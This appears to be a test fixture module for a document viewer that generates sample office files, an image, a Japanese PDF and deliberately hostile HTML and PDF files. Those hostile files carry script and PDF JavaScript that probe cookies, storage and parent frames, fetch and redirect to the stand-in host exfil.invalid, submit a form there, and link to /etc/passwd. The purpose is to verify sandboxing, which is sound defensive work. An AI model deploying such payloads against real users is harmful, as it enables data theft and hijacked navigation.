// The files the viewer's walk imports: documents from independent writers, an image made with
// sharp, and hostile HTML and PDF files that must stay inert.
import { execFileSync } from 'node:child_process';
import { mkdtempSync, readFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { fileURLToPath } from 'node:url';
import sharp from 'sharp';

export interface FixtureFile {
  name: string;
  mimeType: string;
  base64: string;
}

const here = fileURLToPath(new URL('.', import.meta.url));

/** A request to this address means the file reached the network. */
export const HOSTILE_TARGET = 'https://exfil.invalid';

export const HOSTILE_HTML = `<!doctype html><html><head><title>Hostile</title></head><body>
<h1 id="title">Hostile page</h1><p id="report">running</p>
<a id="away" href="${HOSTILE_TARGET}/link">away</a> <a id="anchor" href="#bottom">anchor</a> <a id="file" href="file:///etc/passwd">file</a>
<img src="${HOSTILE_TARGET}/pixel.png"><div style="height:1200px"></div><p id="bottom">bottom</p>
<script>
var out = [];
try { out.push('parent:' + typeof window.parent.document.body); } catch (e) { out.push('parent:blocked'); }
try { out.push('top:' + window.top.location.href); } catch (e) { out.push('top:blocked'); }
try { out.push('cookie:' + document.cookie.length); } catch (e) { out.push('cookie:blocked'); }
try { localStorage.setItem('x', '1'); out.push('storage:open'); } catch (e) { out.push('storage:blocked'); }
fetch('${HOSTILE_TARGET}/fetch').then(function () { out.push('fetch:open'); }, function () { out.push('fetch:blocked'); }).finally(function () { document.getElementById('report').textContent = out.join(' '); });
setTimeout(function () { try { window.location.href = '${HOSTILE_TARGET}/navigate'; } catch (e) {} }, 2500);
setTimeout(function () { try { window.top.location.href = '${HOSTILE_TARGET}/top'; } catch (e) {} }, 2600);
</script></body></html>`;

/** A PDF of the given objects (the fourth is the page's content stream). */
function pdfOf(objects: string[], stream: string): Buffer {
  objects[3] = `<< /Length ${stream.length} >>\nstream\n${stream}\nendstream`;
  let body = '%PDF-1.4\n';
  const offsets: number[] = [];
  objects.forEach((object, index) => {
    offsets.push(body.length);
    body += `${index + 1} 0 obj\n${object}\nendobj\n`;
  });
  const xref = body.length;
  body += `xref\n0 ${objects.length + 1}\n0000000000 65535 f \n${offsets.map((offset) => `${String(offset).padStart(10, '0')} 00000 n \n`).join('')}`;
  body += `trailer\n<< /Size ${objects.length + 1} /Root 1 0 R >>\nstartxref\n${xref}\n%%EOF\n`;
  return Buffer.from(body, 'latin1');
}

/** A PDF whose open action runs JavaScript and whose page carries a link annotation. */
export function hostilePdf(): Buffer {
  return pdfOf(
    [
      '<< /Type /Catalog /Pages 2 0 R /OpenAction 5 0 R >>',
      '<< /Type /Pages /Kids [3 0 R] /Count 1 >>',
      '<< /Type /Page /Parent 2 0 R /MediaBox [0 0 300 200] /Contents 4 0 R /Annots [6 0 R] /Resources << /Font << /F1 7 0 R >> >> >>',
      '',
      `<< /S /JavaScript /JS (app.launchURL\\("${HOSTILE_TARGET}/js"\\); this.submitForm\\("${HOSTILE_TARGET}/form"\\);) >>`,
      `<< /Type /Annot /Subtype /Link /Rect [20 20 280 60] /A << /S /URI /URI (${HOSTILE_TARGET}/annot) >> >>`,
      '<< /Type /Font /Subtype /Type1 /BaseFont /Helvetica >>',
    ],
    'BT /F1 18 Tf 30 120 Td (Inert PDF) Tj ET',
  );
}

/**
 * A page of Japanese text in a font the PDF does not embed, encoded by one of the standard
 * character maps: a reader without those maps cannot tell which characters the codes are.
 */
export function unembeddedJapanesePdf(): Buffer {
  return pdfOf(
    [
      '<< /Type /Catalog /Pages 2 0 R >>',
      '<< /Type /Pages /Kids [3 0 R] /Count 1 >>',
      '<< /Type /Page /Parent 2 0 R /MediaBox [0 0 300 200] /Contents 4 0 R /Resources << /Font << /F1 5 0 R >> >> >>',
      '',
      '<< /Type /Font /Subtype /Type0 /BaseFont /KozMinPr6N-Regular /Encoding /UniJIS-UCS2-H /DescendantFonts [6 0 R] >>',
      '<< /Type /Font /Subtype /CIDFontType0 /BaseFont /KozMinPr6N-Regular /CIDSystemInfo << /Registry (Adobe) /Ordering (Japan1) /Supplement 6 >> /FontDescriptor 7 0 R /DW 1000 >>',
      '<< /Type /FontDescriptor /FontName /KozMinPr6N-Regular /Flags 6 /FontBBox [0 -200 1000 900] /ItalicAngle 0 /Ascent 880 /Descent -120 /CapHeight 700 /StemV 80 >>',
    ],
    // 日本語の文書
    'BT /F1 40 Tf 20 90 Td <65E5672C8A9E306E658766F8> Tj ET',
  );
}

export async function makeFixtureFiles(): Promise<FixtureFile[]> {
  const folder = mkdtempSync(join(tmpdir(), 'vesper-file-fixtures-'));
  execFileSync('/usr/bin/python3', [join(here, 'makeDocumentFixtures.py'), folder], { stdio: 'pipe', timeout: 240_000 });
  const read = (name: string) => readFileSync(join(folder, name)).toString('base64');
  const photo = await sharp({ create: { width: 640, height: 400, channels: 3, background: '#3b82f6' } })
    .composite([{ input: Buffer.from('<svg width="640" height="400"><rect x="40" y="40" width="200" height="120" fill="#f59e0b"/><circle cx="480" cy="260" r="90" fill="#10b981"/></svg>'), left: 0, top: 0 }])
    .png()
    .toBuffer();
  return [
    { name: 'report.pdf', mimeType: 'application/pdf', base64: read('report.pdf') },
    { name: 'report.docx', mimeType: 'application/vnd.openxmlformats-officedocument.wordprocessingml.document', base64: read('report.docx') },
    { name: 'budget.xlsx', mimeType: 'application/vnd.openxmlformats-officedocument.spreadsheetml.sheet', base64: read('budget.xlsx') },
    { name: 'launch.pptx', mimeType: 'application/vnd.openxmlformats-officedocument.presentationml.presentation', base64: read('launch.pptx') },
    { name: 'photo.png', mimeType: 'image/png', base64: photo.toString('base64') },
    { name: 'notes.txt', mimeType: 'text/plain', base64: Buffer.from('Packing list\n- boots\n- map\n- water 水\n').toString('base64') },
    { name: 'hostile.html', mimeType: 'text/html', base64: Buffer.from(HOSTILE_HTML).toString('base64') },
    { name: 'hostile.pdf', mimeType: 'application/pdf', base64: hostilePdf().toString('base64') },
  ];
}
